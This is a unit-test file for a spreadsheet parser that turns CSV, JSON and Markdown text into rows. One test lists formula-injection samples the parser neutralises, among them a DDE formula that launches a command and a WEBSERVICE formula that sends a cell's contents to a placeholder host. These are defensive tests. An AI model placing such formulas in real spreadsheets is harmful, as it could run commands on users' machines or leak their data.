import { describe, expect, it } from 'vitest';
import { callsOutside, cellAddress, cellValue, parseDelimitedLine, previewCellText, previewRowsFromContent, rowsFromContent, rowsFromLooseJsonContent } from './sheetRows.js';

const formula = (value: string) => ({ type: 'Formula', value });

describe('rows from a document text', () => {
  it.each([
    ['comma lines', 'Name,Qty\nApples,3', [['Name', 'Qty'], ['Apples', 3]]],
    ['a tab line among comma lines', 'a,b\nc\td,e', [['a', 'b'], ['c', 'd,e']]],
    ['quoted cells', 'x,"a, ""b"""', [['x', 'a, "b"']]],
    ['objects with different keys', '[{"a":1},{"b":2}]', [['a', 'b'], [1, null], [null, 2]]],
    ['objects with keys the object prototype also has', '[{"toString":"x"},{"a":1}]', [['toString', 'a'], ['x', null], [null, 1]]],
    ['a row naming the prototype itself', '[{"constructor":"c","__proto__":"p"},{"a":1}]', [['constructor', '__proto__', 'a'], ['c', 'p', null], [null, null, 1]]],
    ['a list of lists', '[["x",1],["y","=A1*2"]]', [['x', 1], ['y', formula('=A1*2')]]],
    ['a cell map', '{"A1":"Month","B1":"Total","A2":"Jan","B2":"=SUM(B3:B4)"}', [['Month', 'Total'], ['Jan', formula('=SUM(B3:B4)')]]],
    ['a sparse cell map', '{"A1":"x","C3":"y"}', [['x', null], [null, 'y']]],
    ['an addressed sheet', '{"headers":{"B1":"Total","A1":"Month"},"rows":[{"A2":"Jan","B2":5}]}', [['Month', 'Total'], ['Jan', 5]]],
    ['rows under a known key', '{"title":"t","data":[["a","b"],["1","2"]]}', [['a', 'b'], [1, 2]]],
    ['the first nested value', '{"title":"t","sheet":{"k":"v"}}', [['Key', 'Value'], ['k', 'v']]],
    ['an object of plain fields', '{"note":"hi"}', [['Key', 'Value'], ['note', 'hi']]],
    ['the empty list', '[]', [['Value']]],
    ['a mixed list', '[4,"x"]', [['Value'], [4], ['x']]],
    ['loose rows after a "content" key', '{"title": "t", "Content" : [ ["a", "b",], ["c", "d"] ], oops', [['a', 'b'], ['c', 'd']]],
    ['a Markdown table', '| Item | Cost |\n| :--- | ---: |\n| Tea | 0012 |', [['Item', 'Cost'], ['Tea', 12]]],
    ['prose lines', 'First line\n\nsecond line', [['Content'], ['First line'], ['second line']]],
    ['prose with a comma', 'Hello, world', [['Hello', 'world']]],
    ['nothing', '   ', [['Content']]],
  ])('reads %s', (_what, content, rows) => {
    expect(rowsFromContent(content)).toEqual(rows);
  });

  it('keeps every digit of a long number, in JSON as in text', () => {
    expect(rowsFromContent('[["card", 4111111111111111111]]')).toEqual([['card', '4111111111111111111']]);
    expect(rowsFromContent('card,4111111111111111\nphone,0049301234567890123')).toEqual([
      ['card', '4111111111111111'],
      ['phone', '0049301234567890123'],
    ]);
    expect(rowsFromContent('[["n", 123456789012345, 1.5, -2e3]]')).toEqual([['n', 123456789012345, 1.5, -2000]]);
  });

  it('turns cells into their texts for the stored form and previews', () => {
    expect(previewRowsFromContent('[[null, 0.1, true, "=A1", {"formula": "B2"}, [1]]]')).toEqual([['', '0.1', 'true', '=A1', '=B2', '[1]']]);
    expect(previewCellText(new Date('2026-12-21T18:15:30Z'))).toBe('2026-12-21');
  });
});

describe('cells', () => {
  it.each<[unknown, unknown]>([
    [undefined, null],
    [' 42 ', 42],
    ['-0.5', -0.5],
    ['.5', 0.5],
    ['007', 7],
    ['5.', '5.'],
    ['1,000', '1,000'],
    ['1e3', '1e3'],
    ['+5', '+5'],
    ['1234567890123456', '1234567890123456'],
    [' =SUM(A1:A3) ', formula('=SUM(A1:A3)')],
    [{ formula: 'A1+1' }, formula('=A1+1')],
    [{ formula: '  ' }, '{"formula":"  "}'],
    [false, false],
    [{ a: 1 }, '{"a":1}'],
  ])('%j becomes %j', (value, cell) => {
    expect(cellValue(value)).toEqual(cell);
  });

  it.each([
    `=cmd|' /C calc'!A0`,
    '=WEBSERVICE("https://example.invalid/?q="&A1)',
    '=_xlfn.webservice(A1)',
    '=FILTERXML(A1,"//a")',
    "='[other.xlsx]Sheet1'!A1",
    '=IMPORTDATA("x")',
  ])('keeps %s as a text, since it reaches outside the workbook', (text) => {
    expect(cellValue(text)).toBe(text);
    expect(cellValue({ formula: text.slice(1) })).toBe(text);
  });

  it('reads cell addresses and delimited lines', () => {
    expect(cellAddress(' ab12 ')).toEqual({ column: 'AB', row: 12, index: 28 });
    expect(cellAddress('A0')).toEqual({ column: 'A', row: 0, index: 1 });
    expect(cellAddress('1A')).toBeNull();
    expect(parseDelimitedLine(' a \t"b\tc" \t', '\t')).toEqual(['a', 'b\tc', '']);
  });
});

describe('hostile loose rows', () => {
  // Model output of a few kilobytes: each case is read in one pass, so it
  // finishes well inside the test's time limit.
  const items = (item: string, count: number): string => item.repeat(count);
  it.each([
    ['an unclosed list of strings separated by blanks', `{"content": [${items('"a"  ', 800)}`],
    ['an unclosed list with blanks around commas', `{"content": [${items('"a" , ', 700)}`],
    ['many unclosed lists', `{"content": ${items('["a" "b"  ', 400)}`],
  ])('finds no rows in %s', (_what, content) => {
    expect(rowsFromLooseJsonContent(content)).toBeNull();
  });

  it('still reads a long closed list with blanks around its commas', () => {
    const rows = rowsFromLooseJsonContent(`{"content": [ [${items('"a"  ,  ', 800)}"b"  ,], oops`);
    expect(rows).toHaveLength(1);
    expect(rows?.[0]).toHaveLength(801);
    expect(rows?.[0]?.[800]).toBe('b');
  });
});

describe('formulas that reach outside the workbook', () => {
  it.each([
    ['another workbook', '=[Book1.xlsx]Sheet1!A1', true],
    ['another workbook after bracketed names', '=SUM([a]) + [b]Sheet!A1', true],
    ['a "!" only before the brackets', '=Sheet!A1 & [a]', false],
    ['bracketed names without a sheet', '=SUM([a] [b])', false],
    // 100000 bracketed names without a "!" are read once, not once per bracket.
    ['many bracketed names', `=${'[a]'.repeat(100_000)}`, false],
  ])('%s', (_what, formula, outside) => {
    expect(callsOutside(formula)).toBe(outside);
  });
});
